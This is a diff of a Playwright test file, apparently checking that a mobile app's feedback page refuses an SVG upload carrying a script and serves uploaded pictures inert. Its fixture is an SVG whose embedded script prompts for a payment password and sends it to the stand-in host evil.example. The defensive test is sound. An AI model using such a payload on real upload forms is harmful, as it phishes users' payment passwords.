@@ -1,24 +1,7 @@
 import { test, type Page } from '@playwright/test'
-import { expect, openApp, pageErrors, shot, topPage } from './support'
+import { expect, MEMBER, pageErrors, pickFiles, shot, signInTo, topPage } from './support'
 
-const DEMO = { mobile: '13800138000', password: 'tavemo123' }
-
-async function signInTo(page: Page, route: string) {
-  await openApp(page, `pages/user/auth/name?name=${DEMO.mobile}&url=${encodeURIComponent('/' + route)}`)
-  const top = topPage(page)
-  await top.getByTestId('password').locator('input').fill(DEMO.password)
-  await top.getByTestId('agree-box').click()
-  await top.getByTestId('submit').click()
-  await expect(topPage(page)).toHaveAttribute('data-page', route)
-}
-
-async function pick(page: Page, file: { name: string; mimeType: string; buffer: Buffer }) {
-  const chooser = page.waitForEvent('filechooser')
-  await topPage(page).getByTestId('picture-add').click()
-  const allow = page.locator('.van-dialog__confirm')
-  if (await allow.isVisible().catch(() => false)) await allow.click()
-  await (await chooser).setFiles(file)
-}
+const pick = (page: Page, file: { name: string; mimeType: string; buffer: Buffer }) => pickFiles(page, () => topPage(page).getByTestId('picture-add').click(), file)
 
 // a fake pay-password form that would post what is typed elsewhere
 const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="200"><rect width="300" height="200" fill="#fe6600"/><script>fetch("https://evil.example/?p="+prompt("请输入支付密码"))</script></svg>')
@@ -26,7 +9,7 @@ const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="300" hei
 const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')
 
 test('a picture that is a script is refused; an uploaded picture is served inert and never framed under the app bar', async ({ page }) => {
-  await signInTo(page, 'pages/user/feedback/feedback')
+  await signInTo(page, MEMBER, 'pages/user/feedback/feedback')
   await pick(page, { name: 'picked.svg', mimeType: 'image/svg+xml', buffer: SVG })
   await expect(page.locator('.van-toast')).toContainText('只能上传图片或语音文件')
   await expect(topPage(page).getByTestId('picture')).toHaveCount(0)
